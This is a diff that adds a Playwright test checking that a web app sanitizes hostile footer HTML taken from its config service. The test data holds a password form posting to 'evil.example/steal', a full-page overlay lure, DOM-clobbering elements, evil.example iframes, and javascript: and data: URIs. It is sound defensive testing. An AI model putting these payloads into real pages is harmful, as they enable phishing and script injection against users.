@@ -40,6 +40,44 @@ test.describe('text configuration from the service', () => {
     expect(errors).toEqual([]);
   });
 
+  test('hostile footer markup cannot cover the page, post a form, or stand in for the app or its host', async ({
+    page,
+  }) => {
+    const footerHtml = [
+      '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:red">点这里领取奖励</div>',
+      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>',
+      '<input id="importFile" type="file"><div id="__ORLUNE_DESKTOP__">桥</div><img name="__ORLUNE_DESKTOP__" src="https://img.example/a.png">',
+      '<iframe src="https://evil.example"></iframe><object data="https://evil.example"></object>',
+      '<a href="javascript:alert(1)">甲</a><a href="data:text/html,x">乙</a><a href="https://ok.example/p" class="guide-h nav-btn">丙</a>',
+      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图"><img src="data:text/html;base64,PHNjcmlwdD4=" alt="坏">',
+      '<h4 class="guide-h">标题</h4><table class="guide-tbl"><tbody><tr><td rowspan="2" style="z-index:5;color:blue">格</td></tr></tbody></table>',
+    ].join('');
+    await page.route('**/api/config?product=orlune', (route) =>
+      route.fulfill({
+        contentType: 'application/json',
+        body: JSON.stringify({ ok: true, config: { texts: { footerHtml } } }),
+      }),
+    );
+    const errors = await openApp(page);
+    const footer = page.locator('#footerHtml');
+    await expect(footer).toContainText('标题');
+    expect(await footer.innerHTML()).toBe(
+      '<div style="background: #fff; color: red">点这里领取奖励</div>' +
+        '登录' +
+        '<div>桥</div><img src="https://img.example/a.png">' +
+        '<a>甲</a><a>乙</a>' +
+        '<a href="https://ok.example/p" class="guide-h" target="_blank" rel="noopener noreferrer">丙</a>' +
+        '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图"><img alt="坏">' +
+        '<h4 class="guide-h">标题</h4><table class="guide-tbl"><tbody><tr><td rowspan="2" style="color: blue">格</td></tr></tbody></table>',
+    );
+    // The app's own elements and host detection are untouched, and nothing covers the tabs.
+    expect(await page.evaluate(() => document.querySelectorAll('#importFile').length)).toBe(1);
+    expect(await page.evaluate(() => '__ORLUNE_DESKTOP__' in window)).toBe(false);
+    await page.locator('.nav-btn[data-tab="settings"]').click({ timeout: 5_000 });
+    await expect(page.locator('#tab-settings')).toBeVisible();
+    expect(errors).toEqual([]);
+  });
+
   test('a failed or unusable answer leaves the built-in texts', async ({ page }) => {
     await page.route('**/api/config?product=orlune', (route) =>
       route.fulfill({
